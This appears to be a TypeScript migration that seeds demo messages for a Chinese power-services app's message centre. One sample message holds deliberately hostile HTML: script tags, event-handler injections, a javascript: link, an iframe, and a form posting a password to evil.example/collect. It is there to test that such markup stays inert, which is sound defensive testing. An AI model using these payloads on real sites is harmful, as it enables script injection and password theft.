import { DAY } from '../../lib/time.ts'
import { demoUsers, type UserName } from '../demo-accounts.ts'
import { orderId } from './005-service-orders.ts'
import type { SchemaStep } from './index.ts'

interface SampleMessage {
  user: UserName
  classify: 1 | 2 | 3
  title: string
  content: string
  minutesAgo: number
  read: boolean
  jumpTo?: string
  /** The link's parameters as the message carries them (a JSON text, not always a sound one). */
  jumpParams?: string
  keywords?: string
}

/** Monthly bill notices of the customer: more than one page of service notices. */
function billNotices(): SampleMessage[] {
  return Array.from({ length: 14 }, (_, i) => ({
    user: 'kehu' as const,
    classify: 2 as const,
    title: `电费账单已出账（第${14 - i}期）`,
    content: `<p>您的第${14 - i}期电费账单已出账，请在“售电业务”中查看本期结算电量与电费明细。</p>`,
    minutesAgo: (i + 1) * 30 * 24 * 60 + 600,
    read: i > 1,
  }))
}

/** The customer's missing order: no such order exists. */
export const MISSING_ORDER_ID = '1520000000000099999'

/**
 * Messages beside those of the workflows: bill notices that fill more than a
 * page, a notice for the guest, review notices, notices whose link leads
 * nowhere, and notices pasted with markup that must never become active.
 */
const SAMPLES: SampleMessage[] = [
  ...billNotices(),
  {
    user: 'kehu',
    classify: 1,
    title: '账号安全提醒',
    // Copied from an e-mail template: only its text may reach the screen.
    content:
      '<p onmouseover="window.__hostile = \'hover\'">您的账号于今日在新设备上登录，如非本人操作，请及时修改密码。</p>' +
      '<script>window.__hostile = \'script\'</script><img src="/power/files/missing" onerror="window.__hostile = \'onerror\'">' +
      '<p><a href="javascript:window.__hostile = \'link\'">立即修改密码</a></p>' +
      '<form action="https://evil.example/collect"><input name="password" placeholder="请输入原密码"><button>确认</button></form>' +
      '<iframe src="https://evil.example/frame"></iframe>',
    minutesAgo: 15,
    read: false,
  },
  {
    user: 'kehu',
    classify: 2,
    title: '服务单状态更新',
    content: '<p>您上报的服务单状态已更新，请查看服务单详情。</p>',
    minutesAgo: 60 * 24 * 5,
    read: true,
    jumpTo: 'ORDER_DETAILS',
    jumpParams: JSON.stringify({ infoId: MISSING_ORDER_ID, isSp: false }),
    keywords: '服务单详情',
  },
  {
    user: 'kehu',
    classify: 2,
    title: '服务单提醒',
    content: '<p>您有一张服务单需要处理，请查看服务单详情。</p>',
    minutesAgo: 60 * 24 * 6,
    read: true,
    jumpTo: 'ORDER_DETAILS',
    jumpParams: '{infoId:',
    keywords: '服务单详情',
  },
  {
    user: 'youke',
    classify: 2,
    title: '欢迎体验汇能宝',
    content: '<p>您正在以游客身份体验汇能宝，注册企业账号后可使用用能监测、售电业务和综合服务。</p>',
    minutesAgo: 60 * 24,
    read: false,
  },
  {
    user: 'gongsi',
    classify: 1,
    title: '新的注册申请',
    content: '<p>郑州合力机械有限公司提交了企业注册申请，请在待办事项中审核。</p>',
    minutesAgo: 60 * 6,
    read: false,
  },
  {
    user: 'gongsi',
    classify: 2,
    title: '服务单已接单',
    content: '<p>中豫电力技术服务有限公司已接单，点击查看服务单。</p>',
    minutesAgo: 60 * 26,
    read: false,
    jumpTo: 'ORDER_DETAILS',
    jumpParams: JSON.stringify({ infoId: orderId('kehuAcceptedByFuwu'), isSp: false }),
    keywords: '查看服务单',
  },
  {
    user: 'duojue',
    classify: 1,
    title: '服务商资质审核通过',
    content: '<p>您的服务商资质申请已通过审核，可在服务商资质管理中查看。</p>',
    minutesAgo: 60 * 24 * 20,
    read: true,
    jumpTo: 'QUALIFICATION_MANAGEMENT',
    keywords: '服务商资质管理',
  },
  {
    user: 'fuwu',
    classify: 2,
    title: '服务评价已完成',
    content: '<p>用户已对您的服务进行评价，点击查看服务单。</p>',
    minutesAgo: 60 * 24 * 2 + 30,
    read: false,
    jumpTo: 'ORDER_DETAILS',
    jumpParams: JSON.stringify({ infoId: orderId('kehuCompleted'), isSp: true }),
    keywords: '查看服务单',
  },
]

/** Further messages of every class, for the message centre's own cases. */
export const messageSamplesStep: SchemaStep = {
  version: 13,
  name: 'message samples',
  up(db, { deploy, now }) {
    const users = demoUsers(deploy)
    const insert = db.prepare(`INSERT INTO messages (id, user_id, msg_classify, title, content, jump_to, jump_params, jump_keywords, created_at, read_at)
      VALUES (?, ?, ?, ?, ?, ?, ?, ?, ?, ?)`)
    const exists = db.prepare<[string]>('SELECT 1 FROM users WHERE id = ?')
    SAMPLES.forEach((m, i) => {
      // A database of its own (made before the demo accounts were numbered) may lack them.
      if (!exists.get(users[m.user].id)) return
      const createdAt = now - m.minutesAgo * 60_000
      const id = `15300000000001${String(i + 1).padStart(5, '0')}`
      insert.run(id, users[m.user].id, m.classify, m.title, m.content, m.jumpTo ?? null, m.jumpParams ?? null, m.keywords ?? null, createdAt, m.read ? Math.min(now, createdAt + DAY / 24) : null)
    })
  },
}
